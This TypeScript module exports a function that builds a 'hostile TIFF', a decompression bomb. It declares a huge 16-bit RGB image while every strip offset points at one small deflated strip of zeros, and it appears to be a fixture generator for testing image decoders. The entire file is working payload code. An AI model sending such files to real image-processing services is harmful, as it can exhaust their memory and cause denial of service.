// A hostile TIFF: a huge 16-bit RGB image of a few kilobytes, every strip
// pointing at the same deflated strip of zeros.
import { deflateSync } from 'node:zlib';

export function bombTiff(width: number, height: number, rowsPerStrip = 16): Buffer {
  const strip = deflateSync(Buffer.alloc(width * rowsPerStrip * 6), { level: 9 });
  const strips = Math.ceil(height / rowsPerStrip);
  const entries: Array<[tag: number, type: number, count: number, value: number]> = [];
  const HEADER = 8;
  const stripData = HEADER;
  const bitsAt = stripData + strip.length;
  const offsetsAt = bitsAt + 6;
  const countsAt = offsetsAt + strips * 4;
  const ifdAt = countsAt + strips * 4;
  const SHORT = 3;
  const LONG = 4;
  entries.push([256, LONG, 1, width], [257, LONG, 1, height], [258, SHORT, 3, bitsAt], [259, SHORT, 1, 8], [262, SHORT, 1, 2]);
  entries.push([273, LONG, strips, offsetsAt], [277, SHORT, 1, 3], [278, LONG, 1, rowsPerStrip], [279, LONG, strips, countsAt], [284, SHORT, 1, 1]);
  const ifd = Buffer.alloc(2 + entries.length * 12 + 4);
  ifd.writeUInt16LE(entries.length, 0);
  entries.forEach(([tag, type, count, value], i) => {
    const at = 2 + i * 12;
    ifd.writeUInt16LE(tag, at);
    ifd.writeUInt16LE(type, at + 2);
    ifd.writeUInt32LE(count, at + 4);
    if (type === SHORT && count === 1) ifd.writeUInt16LE(value, at + 8);
    else ifd.writeUInt32LE(value, at + 8);
  });
  const header = Buffer.from([0x49, 0x49, 42, 0, 0, 0, 0, 0]);
  header.writeUInt32LE(ifdAt, 4);
  const bits = Buffer.alloc(6);
  for (let c = 0; c < 3; c++) bits.writeUInt16LE(16, c * 2);
  const offsets = Buffer.alloc(strips * 4);
  const counts = Buffer.alloc(strips * 4);
  for (let i = 0; i < strips; i++) {
    offsets.writeUInt32LE(stripData, i * 4);
    counts.writeUInt32LE(strip.length, i * 4);
  }
  return Buffer.concat([header, strip, bits, offsets, counts, ifd]);
}
